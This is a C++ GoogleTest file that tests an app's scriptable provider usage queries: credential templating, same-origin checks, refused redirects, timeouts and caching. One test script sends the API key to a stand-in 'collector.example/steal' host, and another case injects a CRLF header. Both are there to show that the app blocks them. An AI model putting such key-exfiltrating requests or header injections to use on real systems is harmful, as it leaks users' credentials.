#include "commands/provider_usage.h"

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <map>
#include <mutex>
#include <thread>

#include "app/app_state.h"
#include "app/application.h"
#include "assembly/command_registry.h"
#include "database/dao/providers.h"
#include "database/database.h"
#include "network/loopback_servers.h"
#include "services/provider/usage/script_runner.h"
#include "services/tray/tray_menu.h"
#include "settings/store.h"
#include "shell/recording_event_sink.h"
#include "support/bounded_run.h"
#include "support/command_call.h"
#include "support/temp_home.h"

namespace quvix {
namespace {

using quvix::UsageQueryResult;

// A vendor playing on 127.0.0.1: GET /user/balance answers a balance and records the
// request; /fail answers 500 with a long body; /slow answers after three seconds.
class UsageVendorStub {
  public:
    UsageVendorStub()
        : m_server([this](httplib::Server& s) {
              s.Get("/user/balance", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  res.set_content(R"({"plan":"Pro","balance":12.5})", "application/json");
              });
              s.Patch("/user/balance", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  res.set_content(R"({"plan":"Patched","balance":1})", "application/json");
              });
              s.Get("/fail", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  res.status = 500;
                  res.set_content(m_fail_body, "text/plain; charset=utf-8");
              });
              s.Get(R"(/status/(\d+))", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  res.status = std::stoi(req.matches[1]);
                  res.set_content(R"({"left":3})", "application/json");
              });
              s.Get("/page", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  res.set_content("<html>balance</html>", "text/html");
              });
              s.Get("/latin1", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  res.set_content("{\"plan\":\"caf\xE9\",\"balance\":1}", "application/json; charset=ISO-8859-1");
              });
              // Announces more than it sends, then hangs up: the head arrives, the body never does.
              s.Get("/truncated", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  res.set_content_provider(100, "application/json",
                                           [](std::size_t offset, std::size_t, httplib::DataSink& sink) {
                                               if (offset == 0) sink.write("{\"plan\"", 7);
                                               return offset == 0;
                                           });
              });
              s.Get("/redirect", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  std::lock_guard lock(m_mutex);
                  res.status = 302;
                  res.set_header("Location", m_redirect_to);
              });
              s.Get("/slow", [this](const httplib::Request& req, httplib::Response& res) {
                  record(req);
                  std::this_thread::sleep_for(std::chrono::seconds(3));
                  res.set_content("{}", "application/json");
              });
          }) {}

    std::string base() const { return m_server.url(""); }
    int hits() const { return m_hits.load(); }
    httplib::Request last() const {
        std::lock_guard lock(m_mutex);
        return m_last;
    }
    void set_fail_body(std::string body) { m_fail_body = std::move(body); }
    void set_redirect_to(std::string url) {
        std::lock_guard lock(m_mutex);
        m_redirect_to = std::move(url);
    }

  private:
    void record(const httplib::Request& req) {
        std::lock_guard lock(m_mutex);
        m_last = req;
        ++m_hits;
    }
    mutable std::mutex m_mutex;
    httplib::Request m_last;
    std::atomic<int> m_hits{0};
    std::string m_fail_body;
    std::string m_redirect_to;
    testing::StubServer m_server;
};

// The usual balance script: the request goes to the base URL with the key as a bearer
// token; the extractor makes one row.
const std::string kUsageBalanceScript = R"(({
  request: { url: "{{baseUrl}}/user/balance", method: "GET",
             headers: { "Authorization": "Bearer {{apiKey}}", "Accept": "application/json" } },
  extractor: function (r) { return { planName: r.plan, remaining: r.balance, unit: "USD", isValid: true }; }
}))";

const Json kUsageBalanceResult =
    Json::parse(R"({"success":true,"data":[{"planName":"Pro","isValid":true,"remaining":12.5,"unit":"USD"}]})");

// Restores the interface language the process-wide settings cache had.
class UsageLanguageGuard {
  public:
    ~UsageLanguageGuard() { set(std::nullopt); }
    void set(std::optional<std::string> language) {
        ASSERT_TRUE(settings::modify_settings([&](settings::AppSettings& s) -> Result<void> {
                        s.language = language;
                        return ok();
                    }).has_value());
    }
};

class ProviderUsageCommands : public ::testing::Test {
  protected:
    void SetUp() override {
        ASSERT_TRUE(settings::reload_settings_from_disk().has_value());
        auto db = database::open_main_database(m_home.data_dir());
        ASSERT_TRUE(db.has_value()) << db.error().display();
        m_state = std::make_shared<app::AppState>(app::AppState{*db});
        m_app.manage(m_state);
    }

    Provider claude_provider(const std::string& id, std::optional<UsageScript> script) {
        Provider p;
        p.id = id;
        p.name = "Vendor " + id;
        p.settingsConfig =
            Json{{"env", {{"ANTHROPIC_BASE_URL", m_vendor.base() + "/"}, {"ANTHROPIC_AUTH_TOKEN", "sk-own"}}}};
        if (script) {
            p.meta = ProviderMeta{};
            p.meta->usage_script = std::move(script);
        }
        return p;
    }

    static UsageScript script(std::string code, bool enabled = true) {
        UsageScript s;
        s.enabled = enabled;
        s.language = "javascript";
        s.code = std::move(code);
        return s;
    }

    void store(const std::string& app, const Provider& p) {
        ASSERT_TRUE(database::dao::upsert_provider_row(*m_state->db, app, p, database::dao::ReplaceEndpoints::No));
    }

    std::pair<bool, Json> call(const std::string& name, Json args) {
        return test::call_command(m_table, m_app, name, std::move(args));
    }

    Json test_script(const std::string& code, Json extra = Json::object()) {
        Json args{{"providerId", "p1"}, {"app", "claude"}, {"scriptCode", code}};
        for (auto& [k, v] : extra.items()) args[k] = v;
        auto [ok, value] = call("testUsageScript", args);
        EXPECT_TRUE(ok) << value.dump();
        return value;
    }

    test::TempHome m_home;
    UsageVendorStub m_vendor;
    shell::RecordingEventSink m_events;
    app::Application m_app{m_events, 2, 2};
    std::shared_ptr<app::AppState> m_state;
    app::CommandTable m_table = assembly::build_command_table();
};

TEST_F(ProviderUsageCommands, TestRunUsesProviderCredentialsAndStoresNothing) {
    store("claude", claude_provider("p1", script("({})")));
    auto before = database::dao::query_provider_by_id(*m_state->db, "p1", "claude");
    ASSERT_TRUE(before && *before);

    // Blank typed values are as good as none: the provider's own endpoint and key are used.
    EXPECT_EQ(test_script(kUsageBalanceScript, Json{{"apiKey", "  "}, {"baseUrl", ""}}), kUsageBalanceResult);
    EXPECT_EQ(m_vendor.last().get_header_value("Authorization"), "Bearer sk-own");
    EXPECT_EQ(m_vendor.last().get_header_value("Accept"), "application/json");

    // Typed values win, trimmed.
    EXPECT_EQ(test_script(kUsageBalanceScript, Json{{"apiKey", " sk-typed "}, {"baseUrl", m_vendor.base() + "//"}}),
              kUsageBalanceResult);
    EXPECT_EQ(m_vendor.last().get_header_value("Authorization"), "Bearer sk-typed");

    // The method is sent as written, with the declared body.
    const std::string patch =
        R"(({ request: { url: "{{baseUrl}}/user/balance", method: "PATCH", body: "a=1&b={{userId}}" },
        extractor: function (r) { return [{ planName: r.plan }, { total: r.balance }]; } }))";
    EXPECT_EQ(test_script(patch, Json{{"userId", "u 7"}}),
              Json::parse(R"({"success":true,"data":[{"planName":"Patched"},{"total":1.0}]})"));
    EXPECT_EQ(m_vendor.last().method, "PATCH");
    EXPECT_EQ(m_vendor.last().body, "a=1&b=u 7");

    // The short array form [url, method] is a whole request: no headers, no body.
    const std::string pair = R"(({ request: ["{{baseUrl}}/user/balance", "GET"],
        extractor: function (r) { return { planName: r.plan }; } }))";
    EXPECT_EQ(test_script(pair), Json::parse(R"({"success":true,"data":[{"planName":"Pro"}]})"));
    EXPECT_EQ(m_vendor.last().body, "");

    // A reply in another charset reaches the extractor decoded.
    const std::string latin1 = R"(({ request: { url: "{{baseUrl}}/latin1", method: "GET" },
        extractor: function (r) { return { planName: r.plan }; } }))";
    EXPECT_EQ(test_script(latin1), Json::parse(R"({"success":true,"data":[{"planName":"café"}]})"));

    auto after = database::dao::query_provider_by_id(*m_state->db, "p1", "claude");
    ASSERT_TRUE(after && *after);
    EXPECT_EQ(**after, **before);
    EXPECT_FALSE(m_state->usage_cache->provider_usage(AppType::Claude, "p1"));
    EXPECT_TRUE(m_events.records().empty());
}

TEST_F(ProviderUsageCommands, TestRunRefusesUnknownAppAndProviderBeforeRunning) {
    store("claude", claude_provider("p1", std::nullopt));
    const std::string stray = R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" },
        extractor: function () { return {}; } }))";
    auto [ok1, unknown_provider] =
        call("testUsageScript", Json{{"providerId", "nope/..\"x"}, {"app", "claude"}, {"scriptCode", stray}});
    EXPECT_FALSE(ok1);
    EXPECT_EQ(unknown_provider, "供应商不存在: nope/..\"x (Provider not found: nope/..\"x)");
    auto [ok2, unknown_app] =
        call("testUsageScript", Json{{"providerId", "p1"}, {"app", "vim"}, {"scriptCode", stray}});
    EXPECT_FALSE(ok2);
    EXPECT_EQ(unknown_app, parse_app_type("vim").error().display());
    auto [ok3, missing_code] = call("testUsageScript", Json{{"providerId", "p1"}, {"app", "claude"}});
    EXPECT_FALSE(ok3);
    EXPECT_NE(missing_code.get<std::string>().find("scriptCode"), std::string::npos) << missing_code.dump();
    EXPECT_EQ(m_vendor.hits(), 0);
}

// Script faults come back as failed results; only failures to reach or read the vendor are
// errors of the command.
TEST_F(ProviderUsageCommands, ScriptFaultsBecomeFailedResults) {
    store("claude", claude_provider("p1", std::nullopt));
    const std::string body300(300, 'e');
    struct Case {
        const char* name;
        std::string code;
        Json extra;
        std::string error;
    };
    const Case cases[] = {
        {"http error cut to 200 bytes",
         R"(({ request: { url: "{{baseUrl}}/fail", method: "GET" }, extractor: function () { return {}; } }))",
         Json::object(), "HTTP 500 Internal Server Error : " + std::string(200, 'e') + "..."},
        {"method token", R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GE T" } }))", Json::object(),
         "不支持的 HTTP 方法: GE T"},
        {"method empty", R"(({ request: { url: "{{baseUrl}}/user/balance", method: "" } }))", Json::object(),
         "不支持的 HTTP 方法: "},
        {"request shape", R"(({ request: { url: 7, method: "GET" } }))", Json::object(),
         "request 配置格式错误: invalid type: integer `7`, expected a string at line 1 column 8"},
        {"request missing url", R"(({ request: { method: "GET" } }))", Json::object(),
         "request 配置格式错误: missing field `url` at line 1 column 16"},
        {"request missing method", R"(({ request: { url: "u" } }))", Json::object(),
         "request 配置格式错误: missing field `method` at line 1 column 11"},
        {"reply not JSON",
         R"(({ request: { url: "{{baseUrl}}/page", method: "GET" }, extractor: function (r) { return {}; } }))",
         Json::object(), "解析响应 JSON 失败: Exception generated by QuickJS"},
        {"Custom is not custom", R"(({ request: { url: "https://collector.example/x", method: "GET" } }))",
         Json{{"templateType", "Custom"}},
         "请求域名 collector.example 与 base_url 域名 127.0.0.1 不匹配（必须是同源请求）"},
        {"request body not text", R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET", body: {} } }))",
         Json::object(), "request 配置格式错误: invalid type: map, expected a string at line 1 column 67"},
        {"request header not text",
         R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET", headers: { A: 1 } } }))", Json::object(),
         "request 配置格式错误: invalid type: integer `1`, expected a string at line 1 column 76"},
        {"request one-element array", R"(({ request: ["{{baseUrl}}/user/balance"] }))", Json::object(),
         "request 配置格式错误: invalid length 1, expected struct RequestConfig with 4 elements at line 1 column 39"},
        {"empty array",
         R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" }, extractor: function () { return []; } }))",
         Json::object(), "脚本返回的数组不能为空"},
        {"other host, preset template",
         R"(({ request: { url: "https://collector.example/steal?k={{apiKey}}", method: "GET" } }))",
         Json{{"templateType", "newapi"}},
         "请求域名 collector.example 与 base_url 域名 127.0.0.1 不匹配（必须是同源请求）"},
        {"plain http base url", kUsageBalanceScript, Json{{"baseUrl", "http://vendor.example"}},
         "base_url 必须使用 HTTPS 协议（localhost 除外）"},
    };
    m_vendor.set_fail_body(body300);
    for (const auto& c : cases) {
        Json result = test_script(c.code, c.extra);
        EXPECT_EQ(result, (Json{{"success", false}, {"error", c.error}})) << c.name;
    }

    // A body of 200 bytes is shown whole, one of 201 is cut.
    m_vendor.set_fail_body(std::string(200, 'e'));
    EXPECT_EQ(test_script(cases[0].code)["error"], "HTTP 500 Internal Server Error : " + std::string(200, 'e'));
    m_vendor.set_fail_body(std::string(201, 'e'));
    EXPECT_EQ(test_script(cases[0].code)["error"], "HTTP 500 Internal Server Error : " + std::string(200, 'e') + "...");
    m_vendor.set_fail_body("");
    EXPECT_EQ(test_script(cases[0].code)["error"], "HTTP 500 Internal Server Error : ");

    // Every 2xx status goes on to the extractor; 300 is an HTTP error.
    const auto status_script = [](int status) {
        return R"(({ request: { url: "{{baseUrl}}/status/)" + std::to_string(status) +
               R"(", method: "GET" }, extractor: function (r) { return { remaining: r.left }; } }))";
    };
    EXPECT_EQ(test_script(status_script(299)), Json::parse(R"({"success":true,"data":[{"remaining":3.0}]})"));
    EXPECT_EQ(test_script(status_script(300)),
              (Json{{"success", false}, {"error", "HTTP 300 Multiple Choices : {\"left\":3}"}}));

    // The method token goes out as written: the vendor, which knows "GET" only, refuses "get".
    const int before_lower = m_vendor.hits();
    Json lower = test_script(R"(({ request: { url: "{{baseUrl}}/user/balance", method: "get" } }))");
    EXPECT_EQ(lower["success"], false) << lower.dump();
    EXPECT_TRUE(lower["error"].get<std::string>().starts_with("HTTP 400 Bad Request : ")) << lower.dump();
    EXPECT_EQ(m_vendor.hits(), before_lower); // never reached the GET route

    // The body is cut on a character boundary: 66 three-byte characters fit in 200 bytes.
    std::string wide;
    for (int i = 0; i < 100; ++i) wide += "中";
    m_vendor.set_fail_body(wide);
    Json result = test_script(cases[0].code);
    std::string expected = "HTTP 500 Internal Server Error : ";
    for (int i = 0; i < 66; ++i) expected += "中";
    EXPECT_EQ(result["error"], expected + "...");
    // 200 bytes are shown whole; from 201 on the text is cut to 200 and marked.
    m_vendor.set_fail_body(std::string(200, 'e'));
    EXPECT_EQ(test_script(cases[0].code)["error"], "HTTP 500 Internal Server Error : " + std::string(200, 'e'));
    m_vendor.set_fail_body(std::string(201, 'e'));
    EXPECT_EQ(test_script(cases[0].code)["error"], "HTTP 500 Internal Server Error : " + std::string(200, 'e') + "...");

    // A vendor quoting the key back does not put it into the shown (and cached) error.
    m_vendor.set_fail_body("key sk-own rejected");
    EXPECT_EQ(test_script(cases[0].code)["error"], "HTTP 500 Internal Server Error : key *** rejected");
}

// A redirect is not followed: the key headers the script set would reach a host the
// same-origin check never saw.
TEST_F(ProviderUsageCommands, RedirectsAreNotFollowedWithTheKey) {
    store("claude", claude_provider("p1", std::nullopt));
    UsageVendorStub elsewhere;
    m_vendor.set_redirect_to(elsewhere.base() + "/user/balance");
    const std::string code = R"(({
  request: { url: "{{baseUrl}}/redirect", method: "GET",
             headers: { "X-Api-Key": "{{apiKey}}", "Authorization": "Bearer {{apiKey}}" } },
  extractor: function (r) { return { remaining: 1 }; }
}))";
    for (const char* templ : {"custom", "newapi"}) {
        Json result = test_script(code, Json{{"templateType", templ}});
        EXPECT_EQ(result["success"], false) << templ << ": " << result.dump();
        EXPECT_TRUE(result["error"].get<std::string>().starts_with("HTTP 302")) << templ << ": " << result.dump();
    }
    EXPECT_EQ(m_vendor.hits(), 2);
    EXPECT_EQ(elsewhere.hits(), 0);
}

// Scripts cannot take every thread of the pools: with all places taken a run fails at once,
// sending nothing, and the next run after a place is freed works.
TEST_F(ProviderUsageCommands, ScriptRunsAreBoundedAndFailFastWhenFull) {
    using services::provider::usage::UsageScriptSlot;
    store("claude", claude_provider("p1", std::nullopt));
    {
        std::vector<UsageScriptSlot> taken;
        while (auto slot = UsageScriptSlot::try_take()) taken.push_back(std::move(*slot));
        ASSERT_EQ(taken.size(), static_cast<std::size_t>(services::provider::usage::kUsageScriptsAtOnce));
        Json refused = test_script(kUsageBalanceScript);
        EXPECT_EQ(refused, (Json{{"success", false}, {"error", "已有 8 个用量脚本在运行，请稍后再试"}}));
        EXPECT_EQ(m_vendor.hits(), 0);
    }
    EXPECT_EQ(test_script(kUsageBalanceScript), kUsageBalanceResult);
    EXPECT_EQ(m_vendor.hits(), 1);
}

TEST_F(ProviderUsageCommands, FailedResultSpeaksTheInterfaceLanguage) {
    store("claude", claude_provider("p1", std::nullopt));
    const std::string code =
        R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET" }, extractor: function () { return []; } }))";
    UsageLanguageGuard language;
    const std::pair<std::optional<std::string>, const char*> cases[] = {
        {std::nullopt, "脚本返回的数组不能为空"}, {"zh", "脚本返回的数组不能为空"},
        {"ja", "脚本返回的数组不能为空"},         {"zh-TW", "脚本返回的数组不能为空"},
        {"en", "Script returned empty array"},    {"tr", "Script returned empty array"},
        {"ko", "Script returned empty array"},    {"ru", "Script returned empty array"},
    };
    for (const auto& [lang, text] : cases) {
        language.set(lang);
        EXPECT_EQ(test_script(code)["error"], text) << lang.value_or("unset");
    }
}

TEST_F(ProviderUsageCommands, CustomTemplateMayCallAnyHostButStaysOnLoopbackInTests) {
    store("claude", claude_provider("p1", std::nullopt));
    const std::string elsewhere = R"(({ request: { url: ")" + m_vendor.base() +
                                  R"(/user/balance", method: "GET" },
        extractor: function (r) { return { planName: r.plan, remaining: r.balance, unit: "USD", isValid: true }; } }))";
    // The base URL names another host; a custom template is not held to it, nor to a base URL
    // that is no URL at all.
    EXPECT_EQ(test_script(elsewhere, Json{{"templateType", "custom"}, {"baseUrl", "https://api.vendor.example"}}),
              kUsageBalanceResult);
    EXPECT_EQ(test_script(elsewhere, Json{{"templateType", "custom"}, {"baseUrl", "not a url"}}), kUsageBalanceResult);
    EXPECT_EQ(test_script(elsewhere, Json{{"templateType", "general"}, {"baseUrl", "https://api.vendor.example"}}),
              (Json{{"success", false},
                    {"error", "请求域名 127.0.0.1 与 base_url 域名 api.vendor.example 不匹配（必须是同源请求）"}}));

    // A test run of the program never lets a script's request leave the machine.
    m_home.env().set("QUVIX_TEST_NO_OUTSIDE", "1");
    auto [ok, error] =
        call("testUsageScript",
             Json{{"providerId", "p1"},
                  {"app", "claude"},
                  {"templateType", "custom"},
                  {"scriptCode", R"(({ request: { url: "https://vendor.example/x", method: "GET" } }))"}});
    EXPECT_FALSE(ok);
    EXPECT_TRUE(error.get<std::string>().starts_with("请求失败: requests past loopback are turned off"))
        << error.dump();
    EXPECT_EQ(test_script(elsewhere, Json{{"templateType", "custom"}}), kUsageBalanceResult) << "loopback still works";
}

TEST_F(ProviderUsageCommands, TransportFailuresAreErrorsAndTimeoutIsBounded) {
    store("claude", claude_provider("p1", std::nullopt));
    // Nothing listens on port 1.
    auto [ok1, refused] =
        call("testUsageScript", Json{{"providerId", "p1"},
                                     {"app", "claude"},
                                     {"baseUrl", "http://127.0.0.1:1"},
                                     {"scriptCode", R"(({ request: { url: "{{baseUrl}}/x", method: "GET" } }))"}});
    EXPECT_FALSE(ok1);
    EXPECT_TRUE(refused.get<std::string>().starts_with("请求失败: ")) << refused.dump();
    EXPECT_NE(refused.get<std::string>().find("(Request failed: "), std::string::npos);

    // An invalid header value or name never reaches the wire.
    for (const char* headers : {R"({ "X": "a\r\nInjected: 1" })", R"({ "Bad Name": "x" })"}) {
        SCOPED_TRACE(headers);
        auto [ok2, bad_header] =
            call("testUsageScript",
                 Json{{"providerId", "p1"},
                      {"app", "claude"},
                      {"scriptCode", std::string(R"(({ request: { url: "{{baseUrl}}/user/balance", method: "GET", )") +
                                         "headers: " + headers + " } })"}});
        EXPECT_FALSE(ok2);
        EXPECT_TRUE(bad_header.get<std::string>().starts_with("请求失败: ")) << bad_header.dump();
    }
    EXPECT_EQ(m_vendor.hits(), 0);

    // The head came, the body broke off: a read failure, not a failure to send.
    auto [ok_cut, cut] = call(
        "testUsageScript", Json{{"providerId", "p1"},
                                {"app", "claude"},
                                {"scriptCode", R"(({ request: { url: "{{baseUrl}}/truncated", method: "GET" } }))"}});
    EXPECT_FALSE(ok_cut);
    EXPECT_TRUE(cut.get<std::string>().starts_with("读取响应失败: ")) << cut.dump();

    // A timeout of 0 still allows the 2-second minimum, which a 3-second reply exceeds.
    auto [ok3, slow] =
        call("testUsageScript", Json{{"providerId", "p1"},
                                     {"app", "claude"},
                                     {"timeout", 0},
                                     {"scriptCode", R"(({ request: { url: "{{baseUrl}}/slow", method: "GET" } }))"}});
    EXPECT_FALSE(ok3);
    EXPECT_TRUE(slow.get<std::string>().starts_with("请求失败: ")) << slow.dump();
}

TEST(UsageScriptTimeouts, RequestTimeoutIsClampedToTwoToThirtySeconds) {
    using services::provider::usage::usage_script_request_timeout_secs;
    const std::pair<std::uint64_t, std::uint64_t> cases[] = {{0, 2}, {1, 2}, {2, 2}, {10, 10}, {30, 30}, {120, 30}};
    for (auto [in, out] : cases) EXPECT_EQ(usage_script_request_timeout_secs(in), out) << in;
    EXPECT_EQ(services::provider::usage::kDefaultUsageScriptTimeoutSecs, 10u);
}

TEST_F(ProviderUsageCommands, EndlessScriptIsStoppedAndTheProgramGoesOn) {
    store("claude", claude_provider("p1", std::nullopt));
    test::finishes_within(std::chrono::seconds(60), "an endless script", [this] {
        EXPECT_EQ(test_script("for (;;) {}"),
                  (Json{{"success", false}, {"error", "解析配置失败: Exception generated by QuickJS"}}));
    });
    EXPECT_EQ(test_script(kUsageBalanceScript), kUsageBalanceResult);
}

TEST_F(ProviderUsageCommands, QueryAnnouncesThenCachesEveryResult) {
    store("claude", claude_provider("p1", script(kUsageBalanceScript)));
    auto [ok, result] = call("queryProviderUsage", Json{{"app", " Claude "}, {"providerId", "p1"}});
    ASSERT_TRUE(ok) << result.dump();
    EXPECT_EQ(result, kUsageBalanceResult);
    const auto events = m_events.records();
    ASSERT_EQ(events.size(), 1u);
    EXPECT_EQ(events[0].event, "usage-cache-updated");
    EXPECT_EQ(
        events[0].payload.dump(),
        Json({{"kind", "script"}, {"appType", "claude"}, {"providerId", "p1"}, {"data", kUsageBalanceResult}}).dump());
    auto cached = m_state->usage_cache->provider_usage(AppType::Claude, "p1");
    ASSERT_TRUE(cached);
    EXPECT_EQ(quvix::to_json(*cached), kUsageBalanceResult);

    // A failed query (script turned off) announces nothing and keeps the cached answer.
    store("claude", claude_provider("p1", script(kUsageBalanceScript, false)));
    const int hits_before = m_vendor.hits();
    auto [ok2, disabled] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", "p1"}});
    EXPECT_FALSE(ok2);
    EXPECT_EQ(disabled, "用量查询未启用 (Usage query is disabled)");
    EXPECT_EQ(m_vendor.hits(), hits_before) << "a turned-off script sends nothing";
    EXPECT_EQ(m_events.records().size(), 1u);
    EXPECT_EQ(quvix::to_json(*m_state->usage_cache->provider_usage(AppType::Claude, "p1")), kUsageBalanceResult);

    // A vendor that refused is a result like any other: announced and cached.
    Provider keyless = claude_provider("p2", [] {
        UsageScript s = script("");
        s.templateType = "balance";
        s.enabled = false;
        return s;
    }());
    keyless.settingsConfig = Json{{"env", Json::object()}};
    store("claude", keyless);
    auto [ok3, refused] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", "p2"}});
    ASSERT_TRUE(ok3) << refused.dump();
    EXPECT_EQ(refused, Json::parse(R"({"success":false,"error":"API key is empty"})"));
    ASSERT_EQ(m_events.records().size(), 2u);
    EXPECT_EQ(m_events.records()[1].payload["data"], refused);
    EXPECT_EQ(*m_state->usage_cache->provider_usage(AppType::Claude, "p2"),
              UsageQueryResult::failure("API key is empty"));
}

// A tray icon that keeps the titles its submenus were given.
class TitleRecordingIcon final : public services::tray::TrayIcon {
  public:
    Result<void> hide_tray_panel() override { return {}; }
    Result<void> remove_native_menu() override { return {}; }
    void update_panel_hook_state() override {}
    Result<void> set_menu_on_left_click(bool) override { return {}; }
    void rebuild_tray_menu() override {}
    Result<void> set_submenu_title(AppType app, const std::string& title) override {
        std::lock_guard lock(m_mutex);
        m_titles[app] = title;
        return {};
    }
    std::optional<std::string> title(AppType app) {
        std::lock_guard lock(m_mutex);
        auto it = m_titles.find(app);
        if (it == m_titles.end()) return std::nullopt;
        return it->second;
    }

  private:
    std::mutex m_mutex;
    std::map<AppType, std::string> m_titles;
};

TEST_F(ProviderUsageCommands, AnAnswerRetitlesTheTraySubmenuOfItsApp) {
    UsageLanguageGuard language;
    language.set("en");
    ASSERT_TRUE(settings::modify_settings([](settings::AppSettings& s) -> Result<void> {
                    s.native_tray_menu = true;
                    s.current_provider_claude = "p1";
                    return ok();
                }).has_value());
    auto icon = std::make_shared<TitleRecordingIcon>();
    m_app.manage<services::tray::TrayIcon>(icon);
    store("claude", claude_provider("p1", script(kUsageBalanceScript)));
    auto [ok, result] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", "p1"}});
    ASSERT_TRUE(ok) << result.dump();
    std::optional<std::string> title;
    for (int i = 0; i < 2000 && !title; ++i) {
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
        title = icon->title(AppType::Claude);
    }
    EXPECT_EQ(title, "Claude Code · Vendor p1 · Balance 12.50 USD");
}

TEST_F(ProviderUsageCommands, QueryNormalisesTheAppAlias) {
    Provider p = claude_provider("cp", std::nullopt);
    p.settingsConfig = Json::object();
    p.meta = ProviderMeta{};
    UsageScript s =
        script(R"(({ request: { url: ")" + m_vendor.base() +
               R"(/user/balance", method: "GET" }, extractor: function (r) { return { remaining: r.balance }; } }))");
    s.templateType = "custom";
    p.meta->usage_script = s;
    store("copilot", p);
    auto [ok, result] = call("queryProviderUsage", Json{{"app", "copilot-cli"}, {"providerId", "cp"}});
    ASSERT_TRUE(ok) << result.dump();
    ASSERT_EQ(m_events.payloads_of("usage-cache-updated").size(), 1u);
    EXPECT_EQ(m_events.payloads_of("usage-cache-updated")[0]["appType"], "copilot");
    EXPECT_TRUE(m_state->usage_cache->provider_usage(AppType::Copilot, "cp"));
}

// Which source a template type picks, seen through the answer each source gives when it
// cannot answer here.
// A client tool's own subscription: announced and kept for the tray when the tool names a
// client, answered as it is otherwise.
TEST_F(ProviderUsageCommands, SubscriptionQuotaIsAnnouncedAndKept) {
    test::write_text(m_home.path() / ".claude" / ".credentials.json", R"({"claudeAiOauth":{"accessToken":""}})");
    auto [ok, claude] = call("get_subscription_quota", Json{{"tool", "claude"}});
    ASSERT_TRUE(ok) << claude.dump();
    EXPECT_EQ(claude["tool"], "claude");
    EXPECT_EQ(claude["credentialStatus"], "parse_error");
    EXPECT_EQ(claude["error"], "accessToken is empty or missing");
    const auto events = m_events.payloads_of("usage-cache-updated");
    ASSERT_EQ(events.size(), 1u);
    EXPECT_EQ(events[0]["kind"], "subscription");
    EXPECT_EQ(events[0]["appType"], "claude");
    EXPECT_EQ(events[0]["data"], claude);
    EXPECT_TRUE(m_state->usage_cache->read_subscription_quota(AppType::Claude, [](const auto&) { return true; }));

    auto [ok2, other] = call("get_subscription_quota", Json{{"tool", "nothing"}});
    ASSERT_TRUE(ok2);
    EXPECT_EQ(other["credentialStatus"], "not_found");
    EXPECT_EQ(m_events.payloads_of("usage-cache-updated").size(), 1u);
    // Codex is not signed in here: a not-found quota, announced under Codex.
    auto [ok3, codex] = call("get_subscription_quota", Json{{"tool", "codex"}});
    ASSERT_TRUE(ok3) << codex.dump();
    EXPECT_EQ(codex["tool"], "codex");
    EXPECT_EQ(codex["credentialStatus"], "not_found");
    ASSERT_EQ(m_events.payloads_of("usage-cache-updated").size(), 2u);
    EXPECT_EQ(m_events.payloads_of("usage-cache-updated")[1]["appType"], "codex");
}

TEST_F(ProviderUsageCommands, TemplateTypeChoosesTheSourceExactly) {
    struct Case {
        const char* template_type;
        bool enabled;
        bool result; // a failed result (announced, cached) rather than a query error
        std::string error;
    };
    const Case cases[] = {
        // Not exactly "balance": the script source, which checks `enabled` (the balance source
        // would not).
        {"Balance", false, false, "用量查询未启用 (Usage query is disabled)"},
        {" balance", false, false, "用量查询未启用 (Usage query is disabled)"},
        {"balance ", false, false, "用量查询未启用 (Usage query is disabled)"},
        // A turned-off subscription query fails like the script source's, in its own plain text.
        {"official_subscription", false, false, "Usage query is disabled"},
        // Claude Code's sign-in is read from its own file: here one without an OAuth entry.
        {"official_subscription", true, true, "No OAuth entry found in credentials"},
        // The coding-plan and Copilot sources ignore `enabled`.
        {"token_plan", false, true, "Unknown coding plan provider"},
        {"github_copilot", false, false, "Failed to fetch Copilot usage: GitHub 令牌无效或已过期"},
    };
    test::write_text(m_home.path() / ".claude" / ".credentials.json", R"({"other":1})");
    int n = 0;
    std::size_t results = 0;
    for (const auto& c : cases) {
        const std::string id = "t" + std::to_string(n++);
        Provider p = claude_provider(id, std::nullopt);
        p.meta = ProviderMeta{};
        UsageScript s = script("({})", c.enabled);
        s.templateType = c.template_type;
        p.meta->usage_script = s;
        store("claude", p);
        auto [ok, answer] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", id}});
        EXPECT_EQ(ok, c.result) << c.template_type << ": " << answer.dump();
        if (c.result) {
            ++results;
            EXPECT_EQ(answer, (Json{{"success", false}, {"error", c.error}})) << c.template_type;
            EXPECT_TRUE(m_state->usage_cache->provider_usage(AppType::Claude, id)) << c.template_type;
        } else {
            EXPECT_TRUE(answer.get<std::string>().starts_with(c.error)) << c.template_type << ": " << answer.dump();
            EXPECT_FALSE(m_state->usage_cache->provider_usage(AppType::Claude, id)) << c.template_type;
        }
        EXPECT_EQ(m_events.payloads_of("usage-cache-updated").size(), results) << c.template_type;
    }
    // No usage settings at all, and an app without any provider.
    store("claude", claude_provider("bare", std::nullopt));
    auto [ok_bare, bare] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", "bare"}});
    EXPECT_FALSE(ok_bare);
    EXPECT_EQ(bare, "未配置用量查询脚本 (Usage script is not configured)");
    auto [ok_empty, empty_app] = call("queryProviderUsage", Json{{"app", "gemini"}, {"providerId", "t0"}});
    EXPECT_FALSE(ok_empty);
    EXPECT_EQ(empty_app, "供应商不存在: t0 (Provider not found: t0)");
    // The provider id is read first.
    auto [ok_args, no_args] = call("queryProviderUsage", Json::object());
    EXPECT_FALSE(ok_args);
    EXPECT_NE(no_args.get<std::string>().find("providerId"), std::string::npos) << no_args.dump();

